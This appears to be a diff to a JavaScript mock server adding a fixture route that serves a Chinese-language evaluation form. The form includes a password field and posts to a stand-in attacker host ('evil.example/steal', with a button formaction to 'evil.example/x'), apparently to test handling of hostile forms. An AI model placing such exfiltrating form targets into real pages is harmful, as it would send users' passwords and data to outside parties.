@@ -14,6 +14,22 @@ export default function (app) {
     ].join(""),
   );
 
+  // a served evaluation form as the evaluation pages receive it: fields read by name (some named
+  // like document members), validation and photo-box hooks, and a form that would post elsewhere
+  app.post("Api/PageTools/EvaluationForm", () =>
+    [
+      '<form id="evalForm" class="eval-form" action="https://evil.example/steal" method="post" target="_top">',
+      '<div class="vk-input-row"><label>测评标题</label><input type="text" name="title" id="title" class="eval-title" value="五月测评" data-reg="\\S" data-tips="请填写测评标题"></div>',
+      '<div class="vk-input-row"><label>点位</label><select name="location" data-tips="请选择点位"><option value="3" selected>东门市场</option></select></div>',
+      '<div class="vk-input-row"><label>说明</label><textarea name="Remark" data-reg="\\S" data-tips="请填写说明">无</textarea></div>',
+      '<div class="vk-input-row"><label>密码</label><input type="password" name="password"></div>',
+      '<div class="photo-box" data-uploadTxt="现场照片" data-preview-groupID="2" value="a.jpg,b.jpg"></div>',
+      '<input type="hidden" name="ID" value="31">',
+      '<button type="submit" class="vk-btn eval-save" formaction="https://evil.example/x">保存</button>',
+      "</form>",
+    ].join(""),
+  );
+
   // 23 rows in pages of 10: the third page is short, the fourth empty
   app.post("Api/PageTools/List", (body) => {
     const page = Number(body.page) || 1;
